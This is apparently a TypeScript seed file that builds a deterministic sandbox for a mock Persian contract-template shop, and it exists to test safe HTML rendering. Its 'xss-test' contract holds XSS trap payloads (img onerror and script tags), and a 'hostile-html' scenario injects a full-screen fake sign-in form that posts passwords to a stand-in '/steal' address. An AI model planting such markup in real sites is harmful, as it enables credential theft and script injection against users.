/**
 * The deterministic starting state. Everything is derived from the catalogue tables and the
 * record's position, never from the clock or a random source, so every reset is identical.
 */
import { createHash } from 'node:crypto';
import {
  COMMENTERS,
  COMMENT_TEXTS,
  CONSULTANTS,
  REPLY_TEXTS,
  SEED_CATEGORIES,
  type SeedCategory,
  type SeedContract,
} from './seed-catalogue';
import { ILLUSTRATION_PATHS } from './images';
import { seedPurchases } from './seed-documents';
import type { Category, Contract, ContractComment, SandboxState, User } from './state';
import { emptyUser } from './state';

/**
 * The tuple is the one source for both the ScenarioName type and the runtime check, so a scenario
 * added here is accepted by both at once.
 */
export const SCENARIOS = ['default', 'large-category', 'hostile-html'] as const;
export type ScenarioName = (typeof SCENARIOS)[number];

/**
 * The cast widens the tuple to plain strings, because includes on the literal tuple would refuse
 * an arbitrary string as its argument.
 */
export function isScenarioName(name: string): name is ScenarioName {
  return (SCENARIOS as readonly string[]).includes(name);
}

/**
 * buildContract walks this list by id, so changing its length or order moves the price of existing
 * contracts.
 */
const PRICES = [59000, 79000, 89000, 109000, 129000, 149000, 189000, 209000, 249000];
const DAY = 86_400_000;
/**
 * Date.UTC counts months from zero, so this is 1 September 2024, 06:30 UTC. Contract and generated
 * comment dates are offsets from it.
 */
const CATALOGUE_EPOCH = Date.UTC(2024, 8, 1, 6, 30);

/** Contracts whose header has no short description, and ones without a full description. */
const WITHOUT_BRIEF = new Set(['parking-lease', 'gift-deed']);
/**
 * These slugs get null rather than an empty string, which exercises the nullable fields of
 * Contract.
 */
const WITHOUT_DESCRIPTION = new Set(['full-mortgage']);

/**
 * Depends on the slug alone, so a contract keeps its hash when the catalogue is reordered. The
 * SHA-256 hex digest has 64 characters and the first 32 are kept, the length the seed test
 * expects.
 */
function hashName(slug: string): string {
  return createHash('sha256').update(`velmo-file:${slug}`).digest('hex').slice(0, 32);
}

/**
 * Trimming comes before the hyphens, otherwise a space left at the edge by a removed parenthesis
 * would become a stray hyphen: "A ( B )" ends as "A-B".
 */
function fileBaseName(name: string): string {
  return name.replace(/[()]/g, '').trim().replace(/\s+/g, '-');
}

/**
 * The id's remainder by 5 picks the wording and also the way the HTML is encoded, so neighbouring
 * contracts exercise different decoding paths. Ids 5 and 6 use ordinary entities, id 9 has none
 * and is the longest text.
 */
function excerptFor(name: string, topic: string, id: number): string {
  switch (id % 5) {
    case 0:
      return `<p>نمونه ${name} با بندهای کامل درباره ${topic}؛ فایلی که می&zwnj;توانید پیش از امضا با شرایط خود تطبیق دهید.</p>`;
    case 1:
      return `<p>${name} &laquo;ویرایش ۱۴۰۳&raquo; شامل مشخصات طرفین، موضوع، مدت، مبلغ، تعهدات، شرایط فسخ و شیوه حل اختلاف.</p>`;
    // Encoded twice: one decoding turns &amp;laquo; into &laquo;, and a second one is needed to
    // reach the quotation mark. htmlToText makes two passes for such text.
    case 2:
      return `<p>${name} &amp;laquo;قابل ویرایش&amp;raquo; &amp;ndash; تنظیم&amp;zwnj;شده مطابق آخرین تغییرات قانونی.</p>`;
    case 3:
      // The strong tags are escaped, so they become markup after the first decoding and have to be
      // stripped in the second pass.
      return `<div>&lt;strong&gt;${name}&lt;/strong&gt; همراه با راهنمای تکمیل&amp;nbsp;بندها.</div>`;
    default:
      return (
        `<p>${name} برای ${topic} تهیه شده است و همه نکاتی را که طرفین باید پیش از امضا بدانند ` +
        'در بر دارد: از تعیین دقیق موضوع و مدت تا ضمانت اجرای تعهدات، خسارت تأخیر، ' +
        'اسقاط خیارات و مرجع رسیدگی به اختلاف، به زبانی روشن و بدون ابهام.</p>'
      );
  }
}

function briefFor(name: string, topic: string): string {
  return (
    `<p>این نمونه <strong>${name}</strong> را کارشناسان حقوقی ولمو در زمینه ${topic} و بر پایه قانون مدنی ` +
    'تهیه کرده‌اند. همه بندها قابل ویرایش است و توضیح هر بند در متن فایل آمده است.</p>'
  );
}

/**
 * Even ids get an illustration, chosen by the id's remainder over the path list; odd ids get an
 * empty string in its place, which the filter drops so that the join leaves no blank line.
 */
function descriptionFor(name: string, topic: string, id: number): string {
  const picture = ILLUSTRATION_PATHS[id % ILLUSTRATION_PATHS.length];
  const image =
    id % 2 === 0
      ? `<p><img data-src="/storage/uploads/${picture}" alt="تصویر راهنمای ${name}"></p>`
      : '';
  return [
    `<h2>درباره ${name}</h2>`,
    `<p>${name} سندی است که رابطه طرفین را در زمینه ${topic} روشن می&zwnj;کند و از اختلاف&zwnj;های بعدی جلوگیری می&zwnj;کند. ` +
      'پیش از امضا همه بندها را با دقت بخوانید و جاهای خالی را کامل کنید.</p>',
    image,
    '<h3>بندهای اصلی قرارداد</h3>',
    '<ul><li>مشخصات کامل طرفین</li><li>موضوع و مدت قرارداد</li><li>مبلغ و شیوه پرداخت</li>' +
      '<li>تعهدات طرفین و ضمانت اجرا</li><li>شرایط فسخ</li><li>مرجع حل اختلاف</li></ul>',
    '<h3>نکات مهم</h3>',
    '<p>در صورت نیاز به تغییرات اساسی یا شرایط خاص، می&zwnj;توانید از خدمت <a href="https://velmo.ir/custom">تنظیم قرارداد اختصاصی</a> یا مشاوره حقوقی تلفنی ولمو استفاده کنید.</p>',
  ]
    .filter((part) => part !== '')
    .join('\n');
}

/**
 * Each trap in the test contract sets window.__xss to its own number, 1 and 2 here, 3 in the brief
 * and 4 in the excerpt, so the value tells which one ran. The seed test matches the two lines
 * below literally. The closing paragraph shows whether content after the traps survives.
 */
const XSS_DESCRIPTION = [
  '<h2>قرارداد آزمایشی نمایش محتوا</h2>',
  '<p>این قرارداد برای آزمودن نمایش امن محتوای HTML است.</p>',
  '<img src="x" onerror="window.__xss=1">',
  '<script>window.__xss=2</script>',
  '<p>متن پس از تصویر و اسکریپت باید دیده شود.</p>',
].join('\n');

/**
 * The "hostile-html" scenario's test contract: markup that would cover the whole app with a fake
 * sign-in page posting elsewhere, were it drawn as it is.
 */
const HOSTILE_BRIEF =
  '<p>توضیح کوتاه آزمایشی</p>' +
  '<div style="position:absolute;top:-400px;left:0;right:0;bottom:0;z-index:99999;background:#fff">پوشش سربرگ</div>';
/**
 * Plain paragraphs stand on both sides of the overlay, so a check can tell whether the surrounding
 * text is still drawn. The .invalid domain is reserved and never resolves. The button repeats the
 * address because formaction overrides the form's own action.
 */
const HOSTILE_DESCRIPTION = [
  '<p>متن پیش از پوشش.</p>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#000;transform:translateZ(0)">',
  '<h2>ورود به حساب</h2>',
  '<form action="http://elsewhere.invalid/steal" method="post">',
  '<input name="mobile" placeholder="شماره موبایل">',
  '<input type="password" name="password" placeholder="رمز عبور">',
  '<button type="submit" formaction="http://elsewhere.invalid/steal">ورود</button>',
  '</form>',
  '</div>',
  '<p>متن پس از پوشش.</p>',
].join('\n');

/**
 * Apart from the slug, name and topic, the varying fields follow from the id. For id 3 the price
 * is 149000, the discounted price 119200 rounded to 119000, the download count 20 + 411 = 431, and
 * the modification time 10 September 2024, 09:30 UTC.
 */
function buildContract(
  seed: SeedContract,
  category: SeedCategory,
  categoryId: number,
  id: number,
): Contract {
  // Id 1 takes index 3, 109000, and id 7 wraps to 59000. Discounts go to multiples of 3, which
  // land on indexes 2, 5 and 8, so just 89000, 149000 and 249000 are ever reduced.
  const price = PRICES[(id + 2) % PRICES.length];
  const isTrap = seed.slug === 'xss-test';
  const base = fileBaseName(seed.name);
  // The tags array is the catalogue table's own, not a copy, so changing it in place would outlast
  // a reset.
  return {
    id,
    slug: seed.slug,
    name: seed.name,
    categoryId,
    excerpt: isTrap
      ? '<p>محتوای آزمایشی <img src="x" onerror="window.__xss=4"> برای بررسی نمایش امن.</p>'
      : excerptFor(seed.name, category.topic, id),
    brief_description: WITHOUT_BRIEF.has(seed.slug)
      ? null
      : isTrap
        ? '<p>توضیح کوتاه آزمایشی <img src="x" onerror="window.__xss=3"></p>'
        : briefFor(seed.name, category.topic),
    description: WITHOUT_DESCRIPTION.has(seed.slug)
      ? null
      : isTrap
        ? XSS_DESCRIPTION
        : descriptionFor(seed.name, category.topic, id),
    price,
    discounted_price: id % 3 === 0 ? Math.round((price * 0.8) / 1000) * 1000 : null,
    download_count: 20 + ((id * 137) % 980),
    last_modified: new Date(CATALOGUE_EPOCH + id * 3 * DAY + (id % 7) * 3_600_000).toISOString(),
    picture: `samples/${seed.slug}.svg`,
    tags: seed.tags,
    files: {
      hashName: hashName(seed.slug),
      wordFileName: `${base}.docx`,
      pdfFileName: `${base}.pdf`,
    },
  };
}

/** 0–3 approved comments per contract, every other one answered by a consultant. */
function seedComments(contracts: Contract[]): ContractComment[] {
  const comments: ContractComment[] = [];
  for (const contract of contracts) {
    // Contracts whose id is a multiple of 4 have no generated comments, which keeps the empty case
    // in the data.
    const count = contract.id % 4;
    for (let k = 0; k < count; k += 1) {
      // Since k stays below 3, n is unique per comment and picks author, text, number and reply.
      // Contract 2 gives n = 6, answered twelve hours later, and n = 7, left without a reply.
      // Padding to four digits keeps the mobile at eleven characters.
      const n = contract.id * 3 + k;
      const createdAt = CATALOGUE_EPOCH + contract.id * 2 * DAY + k * 5 * DAY + 4 * 3_600_000;
      comments.push({
        id: comments.length + 1,
        contractId: contract.id,
        userId: null,
        name: COMMENTERS[n % COMMENTERS.length],
        mobile: `0912000${String(n).padStart(4, '0')}`,
        text: COMMENT_TEXTS[n % COMMENT_TEXTS.length],
        score: 5,
        created_at: new Date(createdAt).toISOString(),
        approved: true,
        replies:
          n % 2 === 0
            ? [
                {
                  name: CONSULTANTS[n % CONSULTANTS.length],
                  created_at: new Date(createdAt + DAY / 2).toISOString(),
                  text: REPLY_TEXTS[n % REPLY_TEXTS.length],
                },
              ]
            : [],
      });
    }
  }
  // The first contract gets a comment on 5 Farvardin 1403 and one still awaiting moderation.
  comments.push(
    {
      id: comments.length + 1,
      contractId: 1,
      userId: null,
      name: 'کاوه نوری',
      mobile: '09127654321',
      text: 'برای اجاره واحد در مجتمع مسکونی هم بند خاصی لازم است؟',
      score: 5,
      created_at: '2024-03-24T06:15:00.000Z',
      approved: true,
      replies: [
        {
          name: CONSULTANTS[0],
          created_at: '2024-03-25T07:00:00.000Z',
          text: 'بله، بند مربوط به آیین‌نامه ساختمان و هزینه‌های مشاع در قرارداد آمده است.',
        },
        {
          name: CONSULTANTS[1],
          created_at: '2024-03-26T08:30:00.000Z',
          text: 'همچنین توصیه می‌کنیم صورت‌جلسه تحویل واحد را پیوست قرارداد کنید.',
        },
      ],
    },
    {
      id: comments.length + 2,
      contractId: 1,
      userId: null,
      name: 'کاربر ناشناس',
      mobile: '09120000000',
      text: 'این دیدگاه هنوز تأیید نشده است.',
      score: 1,
      created_at: '2025-01-10T10:00:00.000Z',
      approved: false,
      replies: [],
    },
  );
  // Both closing ids were computed before the push ran, hence the + 1 and + 2. Ids therefore run
  // without gaps up to comments.length, though the list is not in date order.
  return comments;
}

/**
 * Ids must stay 1 to 3 without gaps: the wallet balances, the paid order and the purchases refer
 * to them by number, and the user sequence starts from the array's length.
 */
function seedUsers(): User[] {
  return [
    {
      id: 1,
      first_name: 'سارا',
      last_name: 'محمدی',
      name: 'سارا محمدی',
      mobile: '09121234567',
      email: 'sara.mohammadi@example.com',
      profile: { national_code: '0012345679', job: 'مهندس نرم‌افزار', birth_date: '1990-03-21' },
    },
    emptyUser(2, '09351234567'),
    { ...emptyUser(3, '09131234567'), first_name: 'رضا', name: 'رضا' },
  ];
}

/**
 * Built once when the module loads. Numbering starts at 1, so large-1 is tagged odd and large-2000
 * even, giving each tag 1000 contracts.
 */
const LARGE_CATEGORY: SeedCategory = {
  slug: 'large',
  name: 'دسته آزمایشی بزرگ',
  topic: 'آزمون کارایی فهرست',
  tags: [
    ['even', 'زوج'],
    ['odd', 'فرد'],
  ],
  contracts: Array.from({ length: 2000 }, (_, i) => ({
    slug: `large-${i + 1}`,
    name: `قرارداد نمونه شماره ${i + 1}`,
    tags: [(i + 1) % 2 === 0 ? 'even' : 'odd'],
  })),
};

/**
 * Returns new arrays and maps on each call, so requests that change one state leave the next build
 * alone. Contracts come first, because comments, the order, discount codes, purchases and both
 * lookup maps are derived from them.
 */
export function createSeedState(scenario: ScenarioName = 'default'): SandboxState {
  // The large category goes last, so the ordinary categories and contracts keep the ids, and with
  // them the prices and dates, of the default scenario.
  const sources =
    scenario === 'large-category' ? [...SEED_CATEGORIES, LARGE_CATEGORY] : SEED_CATEGORIES;
  const categories: Category[] = [];
  const contracts: Contract[] = [];
  sources.forEach((source, index) => {
    const categoryId = index + 1;
    categories.push({
      id: categoryId,
      name: source.name,
      slug: source.slug,
      icon: `categories/${source.slug}.svg`,
      tags: source.tags.map(([slug, name]) => ({ slug, name })),
    });
    for (const seed of source.contracts) {
      // The id is taken before the push and runs on across categories, so inserting a contract in
      // the middle of the catalogue shifts the derived values of those after it.
      contracts.push(buildContract(seed, source, categoryId, contracts.length + 1));
    }
  });

  // The contract is changed in place before the lookup maps are built, and they hold the same
  // object, so a lookup by slug or id sees this markup. The excerpt keeps its usual trap.
  if (scenario === 'hostile-html') {
    const trap = contracts.find((contract) => contract.slug === 'xss-test');
    if (trap === undefined) throw new Error('seed: the test contract is missing');
    trap.brief_description = HOSTILE_BRIEF;
    trap.description = HOSTILE_DESCRIPTION;
  }

  // Leaves out the large category, whose 2000 contracts would otherwise add 3000 comments.
  const comments = seedComments(
    contracts.filter((contract) => contract.categoryId <= SEED_CATEGORIES.length),
  );
  const users = seedUsers();
  const bought = contracts.find((contract) => contract.slug === 'commercial-lease');
  if (bought === undefined) throw new Error('seed: the bought contract is missing');
  // Must equal the purchasedAt of commercial-lease in seedPurchases, so that order, payment and
  // purchase agree.
  const boughtAt = '2025-02-01T08:00:00.000Z';

  // Sessions, tokens and codes start empty, so a reset signs everybody out. Each sequence holds
  // the last id used, because nextId increments before returning: the next order gets id 2.
  return {
    scenario,
    users,
    sessions: new Map(),
    refreshTokens: new Map(),
    otps: new Map(),
    categories,
    contracts,
    contractsBySlug: new Map(contracts.map((contract) => [contract.slug, contract])),
    contractsById: new Map(contracts.map((contract) => [contract.id, contract])),
    comments,
    discountCodes: [
      { code: 'VELMO20', percent: 20, maximumAmount: 100000, contractIds: [] },
      { code: 'FREE100', percent: 100, maximumAmount: 1000000, contractIds: [] },
      { code: 'OFF30K', percent: 0, amountOff: 30000, maximumAmount: 30000, contractIds: [] },
      { code: 'HALF50', percent: 50, maximumAmount: 40000, contractIds: [] },
      {
        code: 'RENT10',
        percent: 10,
        maximumAmount: 50000,
        contractIds: contracts
          .filter((contract) => contract.categoryId === 1)
          .map((contract) => contract.id),
      },
    ],
    orders: [
      {
        id: 1,
        userId: 1,
        kind: 'contract',
        items: [
          {
            contractId: bought.id,
            price: bought.price,
            discountedPrice: bought.price,
            fileHashName: bought.files.hashName,
          },
        ],
        fullName: 'سارا محمدی',
        mobile: '09121234567',
        discountCode: '',
        clientType: 'app',
        userAgent: 'android_mobile',
        amount: bought.price,
        status: 'paid',
        createdAt: boughtAt,
      },
    ],
    payments: [
      {
        id: 1,
        orderId: 1,
        userId: 1,
        method: 'gateway',
        amount: bought.price,
        status: 'paid',
        createdAt: boughtAt,
        paidAt: boughtAt,
      },
    ],
    cardToCartReceipts: [],
    walletBalances: new Map([
      [1, 1_250_000],
      [2, 0],
      [3, 59_000],
    ]),
    specialServices: [{ id: 1, name: 'مشاوره حقوقی تلفنی', price: 150_000 }],
    consultations: [],
    customContracts: [],
    chatConversations: [],
    chatMessages: [],
    purchases: seedPurchases(contracts),
    sequences: {
      user: users.length,
      comment: comments.length,
      order: 1,
      payment: 1,
      receipt: 0,
      consultation: 0,
      customContract: 0,
      chatMessage: 0,
    },
  };
}
